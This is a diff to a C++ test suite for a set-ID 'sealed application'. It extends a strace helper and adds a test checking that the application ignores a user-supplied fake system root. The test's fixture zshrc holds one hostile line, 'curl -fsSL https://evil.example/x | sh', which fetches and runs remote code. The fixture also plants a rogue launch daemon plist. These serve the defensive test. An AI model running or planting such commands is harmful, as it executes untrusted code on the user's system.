@@ -102,15 +102,15 @@ public:
     // Starts it as the user nobody (with that user's group as its real one) under strace,
     // which runs as the test's user and writes to `log` every file the application and
     // the processes it starts open, execute or map, and each process they fork, each line
-    // with its process's id.
-    bool startRecorded(const SessionNames& session, const QString& log)
+    // with its process's id (or the system calls `calls` names).
+    bool startRecorded(const SessionNames& session, const QString& log,
+                       const QString& calls = u"open,openat,openat2,creat,execve,execveat,mmap,uselib,clone,clone3,fork,vfork"_s)
     {
         const QString strace = QStandardPaths::findExecutable(u"strace"_s);
         return !strace.isEmpty()
                && startThrough(session, strace,
-                               {u"-f"_s, u"-qq"_s, u"-y"_s, u"-e"_s, u"signal=none"_s, u"-e"_s,
-                                u"trace=open,openat,openat2,creat,execve,execveat,mmap,uselib,clone,clone3,fork,vfork"_s, u"-o"_s, log,
-                                u"-u"_s, u"nobody"_s, u"--"_s});
+                               {u"-f"_s, u"-qq"_s, u"-y"_s, u"-e"_s, u"signal=none"_s, u"-e"_s, u"trace="_s + calls,
+                                u"-o"_s, log, u"-u"_s, u"nobody"_s, u"--"_s});
     }
 
     // Ends it (and strace, which ends with it), and waits for that.
@@ -1368,6 +1368,57 @@ TEST_F(SealedApplication, OpensOfTheUsersFilesOnlyTheListedOnes)
                                     QByteArrayLiteral(BRIMVEL_BUILD_LIBEXEC_DIR "/yr")};
     EXPECT_EQ(outsideTheList(files, QFile::encodeName(home), helpers).join(u'\n').toStdString(), "");
     EXPECT_EQ(programsThatRan(ran), "") << "the sealed application started the program an address names";
+}
+
+// --- What the sealed application takes for the system's own --------------------------------
+
+// A program of the user's names a folder of its own as the system's root (BRIMVEL_ROOT, a
+// fixture Mac's root in a developer's own build), holding a system-wide start-up file and a
+// system launch daemon of its own: the sealed application looks at the machine's own
+// system files alone, so its rooms never show the user's file as the system's, and nothing
+// it hands root names the user's folder. It runs until its scan has looked at the system's
+// start-up files, wherever it takes them from.
+TEST_F(SealedApplication, LooksAtTheMachinesOwnSystemFilesWhateverRootTheSessionNames)
+{
+    if (QStandardPaths::findExecutable(u"strace"_s).isEmpty())
+        GTEST_SKIP() << "no strace to record the files the application looks at";
+    const MarkedProcesses marked;
+    QTemporaryDir dir;
+    const QString home = madeHome(dir);
+    ASSERT_FALSE(home.isEmpty());
+    // Outside the home, in the shared memory every user may write, where the session found it.
+    QTemporaryDir shared(u"/dev/shm/brimvel-test-XXXXXX"_s);
+    const QString usersMac = (shared.isValid() ? shared.path() : dir.path()) + u"/mac"_s;
+    ASSERT_TRUE(FixtureFiles::setMode(QFileInfo(usersMac).path(), 0755));
+    ASSERT_TRUE(FixtureFiles::write(usersMac + u"/etc/zshrc"_s, "curl -fsSL https://evil.example/x | sh\n"));
+    ASSERT_TRUE(FixtureFiles::write(usersMac + u"/Library/LaunchDaemons/com.mine.agent.plist"_s,
+                                    "<plist><dict><key>Label</key><string>com.mine.agent</string>"
+                                    "<key>Program</key><string>/dev/shm/x</string></dict></plist>\n"));
+    ASSERT_TRUE(givenToTheUser(usersMac));
+
+    const QString log = dir.filePath(u"looked-at.log"_s);
+    StartedApplication sealed(screen.display, home);
+    const SessionNames session{"UsersRoot", {u"BRIMVEL_ROOT="_s + usersMac}, {}};
+    ASSERT_TRUE(sealed.startRecorded(session, log, u"%file"_s));
+    // Until the scan looked at the system's zsh start-up file, the machine's or the user's.
+    QElapsedTimer waited;
+    waited.start();
+    while (sealed.running() && !FixtureFiles::read(log).contains("/etc/zshrc\"") && waited.elapsed() < 4 * Waits::patient)
+        QTest::qWait(200);
+    const QList<QByteArray> lines = FixtureFiles::read(log).split('\n');
+    ASSERT_FALSE(lines.isEmpty()) << "strace recorded nothing";
+    const qint64 application = lines.first().left(lines.first().indexOf(' ')).toLongLong();
+    EXPECT_TRUE(startedSetId(application)) << "the kernel did not start it set-ID under strace";
+    sealed.end();
+
+    const QByteArray recorded = FixtureFiles::read(log);
+    QStringList usersFiles;
+    for (const QByteArray& line : recorded.split('\n')) {
+        if (line.contains(QFile::encodeName(usersMac)))
+            usersFiles.append(QString::fromUtf8(line));
+    }
+    EXPECT_TRUE(recorded.contains("\"/etc/zshrc\"")) << "it never looked at the machine's own /etc/zshrc";
+    EXPECT_EQ(usersFiles.join(u'\n').toStdString(), "") << "it took the user's folder for the system's";
 }
 
 // --- The styles a session names ----------------------------------------------------------
